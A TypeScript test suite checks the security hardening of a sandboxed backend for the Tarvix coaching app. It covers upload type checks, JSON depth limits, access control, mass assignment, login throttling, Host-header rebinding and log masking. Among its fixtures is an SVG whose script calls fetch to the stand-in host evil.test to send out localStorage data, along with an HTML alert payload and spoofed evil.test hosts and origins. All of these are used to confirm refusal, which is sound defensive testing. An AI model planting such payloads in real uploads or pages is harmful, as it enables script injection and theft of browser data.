import { execFileSync } from 'node:child_process';
import { readdirSync } from 'node:fs';
import { request as httpRequest } from 'node:http';
import { join } from 'node:path';
import { COACH_USER_ID, CUSTOMER_ID, DEMO_PASSWORD, OTHER_CUSTOMER_ID } from '../../seed/users';
import { LoginThrottle } from '../guards/accountRules';
import { call, startSandbox, tokenFor, type Running } from './harness';

type Row = Record<string, unknown>;

let run: Running;
let customer: string;

beforeAll(async () => {
  run = await startSandbox();
  customer = await tokenFor(run.base, 'customer@tarvix.test');
});
afterAll(() => run.stop());

const SCRIPTED_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?"+localStorage.length)</script></svg>';
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');

function pictureForm(bytes: Buffer | string, type: string, name: string): FormData {
  const form = new FormData();
  form.append('target', 'user');
  form.append('target_id', CUSTOMER_ID);
  form.append('files', new Blob([typeof bytes === 'string' ? bytes : new Uint8Array(bytes)], { type }), name);
  return form;
}

const upload = (form: FormData, token = customer, id = CUSTOMER_ID) =>
  call<Row>(run.base, `/media/user_${id}`, { method: 'PATCH', token, body: form });

/** JSON text nested `depth` levels deep (too deep for JSON.stringify to write). */
const nested = (depth: number) => `${'{"a":'.repeat(depth)}1${'}'.repeat(depth)}`;

/** A raw request with a chosen Host header, which fetch does not let a caller set. */
function withHost(host: string, path: string): Promise<{ status: number; text: string }> {
  const { port } = new URL(run.base);
  return new Promise((resolve, reject) => {
    const req = httpRequest({ host: '127.0.0.1', port, path, headers: { host } }, (res) => {
      let text = '';
      res.on('data', (chunk: Buffer) => (text += chunk.toString()));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, text }));
    });
    req.on('error', reject);
    req.end();
  });
}

describe('uploads', () => {
  it.each([
    ['an SVG with a script, declared as an SVG', SCRIPTED_SVG, 'image/svg+xml', 'me.svg'],
    ['the same SVG declared as a PNG', SCRIPTED_SVG, 'image/png', 'me.png'],
    ['an HTML page declared as a JPEG', '<html><script>alert(1)</script></html>', 'image/jpeg', 'me.jpg'],
  ])('refuses %s', async (_case, bytes, type, name) => {
    const res = await upload(pictureForm(bytes, type, name));
    expect(res.status).toBe(400);
    expect(res.body.errors).toEqual({ files: 'not_image' });
  });

  it('takes a raster picture by its first bytes and serves it so that no browser runs or sniffs it', async () => {
    // declared as an SVG, it is still a PNG by its bytes, and stored as one
    expect((await upload(pictureForm(PNG, 'image/svg+xml', 'me.svg'))).status).toBe(200);
    const user = (await call<Row>(run.base, `/users/${CUSTOMER_ID}`, { token: customer })).body;
    const address = (user.profile_picture as { small: { url: string } }).small.url;
    expect(address).toMatch(new RegExp(`^${run.base}/media/files/[\\w-]+\\.png$`));
    const file = await fetch(address);
    expect(file.headers.get('content-type')).toBe('image/png');
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    expect(file.headers.get('content-security-policy')).toBe('sandbox');
  });

  it('parses multipart bodies only for the picture route and its owner, and leaves no temporary files', async () => {
    const big = Buffer.alloc(64 * 1024, 1);
    const form = () => pictureForm(Buffer.concat([PNG, big]), 'image/png', 'me.png');
    expect((await upload(form(), '')).status).toBe(401);
    expect((await upload(form(), customer, OTHER_CUSTOMER_ID)).status).toBe(403);
    expect((await call(run.base, '/no-such-route', { method: 'POST', body: form() })).status).toBe(404);
    expect((await call(run.base, '/feedbacks', { method: 'POST', token: customer, body: form() })).status).not.toBe(
      500,
    );
    expect((await upload(form())).status).toBe(200);
    expect(readdirSync(run.sandbox.uploadDir)).toEqual([]);
  });
});

describe('request bodies', () => {
  it.each([
    ['a deep feedback', '/feedbacks', true],
    ['a deep login', '/authentication', false],
  ])('refuses %s nested past 64 levels with 400, and the request log stays readable', async (_case, path, auth) => {
    const res = await fetch(`${run.base}${path}`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', ...(auth ? { authorization: `Bearer ${customer}` } : {}) },
      body: `{"strategy":"local","email":"customer@tarvix.test","password":"x","comment":${nested(6000)}}`,
    });
    expect(res.status).toBe(400);
    const log = await call<Row[]>(run.base, '/__control/requests');
    expect(log.status).toBe(200);
    expect(log.body.at(-1)).toEqual(expect.objectContaining({ path, status: 400 }));
    expect(log.body.at(-1)?.body).toBeUndefined();
  });

  it('takes a body 64 levels deep', async () => {
    const res = await call(run.base, '/authentication', {
      method: 'POST',
      body: {
        strategy: 'local',
        email: 'customer@tarvix.test',
        password: DEMO_PASSWORD,
        extra: JSON.parse(nested(60)),
      },
    });
    expect(res.status).toBe(201);
  });
});

describe('stand-ins answer only their caller', () => {
  it('gives the chat unread count only with the chat user’s own access token', async () => {
    const users = await call<{ data: Row[] }>(run.base, '/chat/users', {
      method: 'POST',
      token: customer,
      body: { user_ids: [CUSTOMER_ID] },
    });
    const accessToken = String(users.body.data[0]?.access_token);
    await call(run.base, '/__control/chat-unread', { method: 'POST', body: { user_id: CUSTOMER_ID, count: 3 } });
    const path = `/stand-ins/chat/users/${CUSTOMER_ID}/unread-count`;
    expect((await call(run.base, path)).status).toBe(401);
    expect((await call(run.base, path, { token: customer })).status).toBe(401);
    expect((await call(run.base, path, { token: accessToken })).body).toEqual({ unread_count: 3 });
  });

  it('changes only the support record of the session that logged in', async () => {
    const other = await tokenFor(run.base, 'leon@tarvix.test');
    const login = async (userId: string, token: string) =>
      String(
        (await call<Row>(run.base, '/stand-ins/support/login', { method: 'POST', token, body: { userId } })).body
          .session,
      );
    const mine = await login(CUSTOMER_ID, customer);
    const theirs = await login(OTHER_CUSTOMER_ID, other);
    const update = (body: Row, token?: string) =>
      call(run.base, '/stand-ins/support/update', { method: 'POST', body, token });
    expect((await update({ userId: OTHER_CUSTOMER_ID, name: 'Hacked' })).status).toBe(401);
    expect((await update({ userId: OTHER_CUSTOMER_ID, name: 'Hacked' }, mine)).status).toBe(403);
    expect((await update({ name: 'Mia' }, mine)).status).toBe(200);
    const records = (await call<Row[]>(run.base, '/__control/support-users')).body;
    expect(records.find((r) => r.userId === OTHER_CUSTOMER_ID)).not.toHaveProperty('name');
    expect(records.find((r) => r.userId === CUSTOMER_ID)).toHaveProperty('name', 'Mia');
    for (const session of [mine, theirs])
      await call(run.base, '/stand-ins/support/logout', { method: 'POST', token: session, body: {} });
  });

  it('logs in to support only as the signed-in user, and counts and logs out only that session', async () => {
    const other = await tokenFor(run.base, 'leon@tarvix.test');
    const post = (path: string, body: Row, token?: string) =>
      call<Row>(run.base, `/stand-ins/support/${path}`, { method: 'POST', body, token });
    expect((await post('login', { userId: OTHER_CUSTOMER_ID })).status).toBe(401);
    expect((await post('login', { userId: OTHER_CUSTOMER_ID }, customer)).status).toBe(403);
    const mine = String((await post('login', { userId: CUSTOMER_ID }, customer)).body.session);
    const theirs = String((await post('login', { userId: OTHER_CUSTOMER_ID }, other)).body.session);
    await call(run.base, '/__control/support-unread', {
      method: 'POST',
      body: { user_id: OTHER_CUSTOMER_ID, count: 5 },
    });
    const count = (query: string, token?: string) =>
      call<Row>(run.base, `/stand-ins/support/unread-count${query}`, { token });
    expect((await count(`?user_id=${OTHER_CUSTOMER_ID}`)).status).toBe(401);
    expect((await count(`?user_id=${OTHER_CUSTOMER_ID}`, mine)).status).toBe(403);
    expect((await count(`?user_id=${OTHER_CUSTOMER_ID}`, theirs)).body).toEqual({ count: 5 });
    expect((await post('logout', {})).status).toBe(401);
    expect((await post('logout', { userId: OTHER_CUSTOMER_ID }, mine)).status).toBe(403);
    expect((await post('logout', {}, mine)).status).toBe(200);
    const records = (await call<Row[]>(run.base, '/__control/support-users')).body;
    expect(records.map((r) => r.userId)).toEqual([OTHER_CUSTOMER_ID]);
    expect((await count('', mine)).status).toBe(401);
    await post('logout', {}, theirs);
  });

  it.each([
    ['a customer of the coach', 'customer@tarvix.test', [COACH_USER_ID, OTHER_CUSTOMER_ID], [COACH_USER_ID]],
    ['the coach', 'coach@tarvix.test', [CUSTOMER_ID, OTHER_CUSTOMER_ID], [CUSTOMER_ID, OTHER_CUSTOMER_ID]],
    ['a customer asking for another customer', 'leon@tarvix.test', [CUSTOMER_ID], []],
  ])('names in the chat user list only members of a shared channel: %s', async (_case, email, asked, named) => {
    const token = await tokenFor(run.base, email);
    const reply = await call<{ data: Row[] }>(run.base, '/chat/users', {
      method: 'POST',
      token,
      body: { user_ids: asked },
    });
    expect(reply.status).toBe(201);
    expect(reply.body.data.map((u) => u.user_id)).toEqual(named);
    for (const row of reply.body.data) expect(row.nickname).toEqual(expect.any(String));
  });
});

describe('account changes', () => {
  let signUps = 0;
  async function signUp(body: Row = {}) {
    signUps += 1;
    const email = `hardening${signUps}@tarvix.test`;
    const res = await call<Row>(run.base, '/users', {
      method: 'POST',
      body: {
        email,
        password: 'secret-pass-1',
        forename: 'New',
        surname: 'Member',
        is_consenting_privacy_policy_and_terms: true,
        ...body,
      },
    });
    return { res, email };
  }

  it('keeps the server’s fields out of the client’s hands at sign-up and on PATCH', async () => {
    const fields = { role: 'admin', roles: ['admin'], company: { id: 'c1' }, coach: { id: 'x' }, id: 'mine' };
    const { res, email } = await signUp({ ...fields, is_verified: true, fitness_level: 'beginner' });
    expect(res.status).toBe(201);
    expect(res.body).toEqual(expect.objectContaining({ email, fitness_level: 'beginner' }));
    for (const key of ['role', 'roles', 'company', 'coach', 'is_verified']) expect(res.body[key] ?? null).toBeNull();
    expect(res.body.id).not.toBe('mine');
    const token = await tokenFor(run.base, email, 'secret-pass-1');
    const patched = await call<Row>(run.base, `/users/${String(res.body.id)}`, {
      method: 'PATCH',
      token,
      body: { ...fields, forename: 'Changed' },
    });
    expect(patched.status).toBe(200);
    expect(patched.body.forename).toBe('Changed');
    for (const key of ['role', 'roles', 'company', 'coach']) expect(patched.body[key] ?? null).toBeNull();
  });

  it('answers 409 "not_unique" to a PATCH to another account’s e-mail, in any case', async () => {
    const { res, email } = await signUp();
    const token = await tokenFor(run.base, email, 'secret-pass-1');
    const patch = (body: Row) => call<Row>(run.base, `/users/${String(res.body.id)}`, { method: 'PATCH', token, body });
    const taken = await patch({ email: 'Customer@Tarvix.test' });
    expect(taken.status).toBe(409);
    expect((taken.body.errors as Row[])[0]).toEqual(expect.objectContaining({ validatorKey: 'not_unique' }));
    expect((await patch({ email })).status).toBe(200);
  });

  it.each([
    ['sign-up', 'POST'],
    ['a PATCH', 'PATCH'],
  ])('holds a new password to the sign-up rule at %s', async (_case, method) => {
    if (method === 'POST') {
      const { res } = await signUp({ password: 'short' });
      expect(res.status).toBe(400);
      expect((res.body.errors as Row[])[0]).toEqual(expect.objectContaining({ validatorKey: 'password_too_short' }));
      return;
    }
    const { res, email } = await signUp();
    const token = await tokenFor(run.base, email, 'secret-pass-1');
    const path = `/users/${String(res.body.id)}`;
    const short = await call<Row>(run.base, path, { method: 'PATCH', token, body: { password: 'short' } });
    expect(short.status).toBe(400);
    expect((short.body.errors as Row[])[0]).toEqual(expect.objectContaining({ validatorKey: 'password_too_short' }));
    expect((await call(run.base, path, { method: 'PATCH', token, body: { password: 'a-longer-one' } })).status).toBe(
      200,
    );
    expect(await tokenFor(run.base, email, 'a-longer-one')).toEqual(expect.any(String));
  });

  it('slows repeated wrong logins for one address: the eleventh within a minute is a 429', async () => {
    const { email } = await signUp();
    const login = (password: string) =>
      call(run.base, '/authentication', { method: 'POST', body: { strategy: 'local', email, password } });
    for (let i = 0; i < 10; i += 1) expect((await login('wrong-password')).status).toBe(401);
    expect((await login('secret-pass-1')).status).toBe(429);
    // another address is not slowed by it
    expect(
      (
        await call(run.base, '/authentication', {
          method: 'POST',
          body: { strategy: 'local', email: 'customer@tarvix.test', password: DEMO_PASSWORD },
        })
      ).status,
    ).toBe(201);
  });

  it('lets the throttle go after a minute', () => {
    let now = 0;
    const throttle = new LoginThrottle(() => now);
    for (let i = 0; i < 10; i += 1) throttle.fail('A@x.test');
    expect(throttle.isBlocked('a@x.test')).toBe(true);
    now = 60_001;
    expect(throttle.isBlocked('a@x.test')).toBe(false);
  });

  it('keeps at most three open reset links per address, the newest', async () => {
    const { email } = await signUp();
    for (let i = 0; i < 5; i += 1) {
      await call(run.base, '/account-management', {
        method: 'POST',
        body: { action: 'request_password_reset', data: { email } },
      });
    }
    const sent = (await call<{ token: string; email: string }[]>(run.base, '/__control/password-resets')).body;
    expect(sent.filter((reset) => reset.email === email)).toHaveLength(3);
  });
});

describe('addresses and hosts', () => {
  it('builds share links from its own address, never from the Host a request names', async () => {
    const events = await call<{ data: Row[] }>(run.base, '/events?$limit=1');
    const path = `/events/${String(events.body.data[0]?.id)}/share-link`;
    const link = await withHost(new URL(run.base).host, path);
    expect(JSON.parse(link.text)).toEqual(
      expect.objectContaining({ dynamic_link_long: expect.stringMatching(run.base) }),
    );
    const rebound = await withHost('evil.test', path);
    expect(rebound.status).toBe(403);
    expect(rebound.text).not.toContain('evil.test/');
  });

  it.each([
    ['a rebound name', 'evil.test', 403],
    ['the loopback address on another port', '127.0.0.1:1', 403],
    ['the bound address and port', '', 200],
  ])('answers a request for %s with the right status', async (_case, host, status) => {
    expect((await withHost(host || new URL(run.base).host, '/remote-config')).status).toBe(status);
  });
});

describe('test mode', () => {
  it('logs no password and no Authorization header', async () => {
    await call(run.base, '/__control/requests', { method: 'DELETE' });
    await call(run.base, '/authentication', {
      method: 'POST',
      body: { strategy: 'local', email: 'customer@tarvix.test', password: DEMO_PASSWORD },
    });
    await call(run.base, `/users/${CUSTOMER_ID}`, { token: customer });
    await call(run.base, `/users/${CUSTOMER_ID}?password=${DEMO_PASSWORD}`, { token: customer });
    const text = JSON.stringify((await call(run.base, '/__control/requests')).body);
    expect(text).not.toContain(DEMO_PASSWORD);
    expect(text).not.toContain(customer);
    expect(text).toContain('Bearer [masked ');
  });

  it.each([
    ['a page of another origin', { origin: 'http://evil.test', 'content-type': 'application/json' }, '{}', 403],
    ['a form body', { 'content-type': 'application/x-www-form-urlencoded' }, 'path=/users&status=500', 415],
    ['a text body', { 'content-type': 'text/plain' }, '{"path":"/users","status":500}', 415],
    ['a JSON body from a tool', { 'content-type': 'application/json' }, '{"path":"/nowhere","status":500}', 201],
  ])('control routes answer %s with the right status', async (_case, headers, body, status) => {
    const res = await fetch(`${run.base}/__control/faults`, { method: 'POST', headers, body });
    expect(res.status).toBe(status);
    await fetch(`${run.base}/__control/faults`, { method: 'DELETE' });
  });

  it('takes control requests from its own origin and ones with no body', async () => {
    const own = await fetch(`${run.base}/__control/requests`, { headers: { origin: run.base } });
    expect(own.status).toBe(200);
    expect((await fetch(`${run.base}/__control/requests`, { method: 'DELETE' })).status).toBe(204);
  });
});

describe('npm run dev', () => {
  const devEnvOf = (argv: string[], env: Record<string, string>) =>
    JSON.parse(
      execFileSync(
        process.execPath,
        [
          '--input-type=module',
          '-e',
          `import { devEnv } from './scripts/devEnv.mjs';
           process.stdout.write(JSON.stringify(devEnv(${JSON.stringify(argv)}, ${JSON.stringify(env)})));`,
        ],
        { cwd: join(__dirname, '../../..') },
      ).toString(),
    ) as Record<string, string>;

  it.each([
    ['nothing', [], {}, undefined],
    ['--test-mode', ['--test-mode'], {}, '1'],
    ['SANDBOX_TEST_MODE', [], { SANDBOX_TEST_MODE: '1' }, '1'],
  ])('turns test mode on only when asked: %s', (_case, argv, env, expected) => {
    expect(devEnvOf(argv, env).SANDBOX_TEST_MODE).toBe(expected);
  });
});
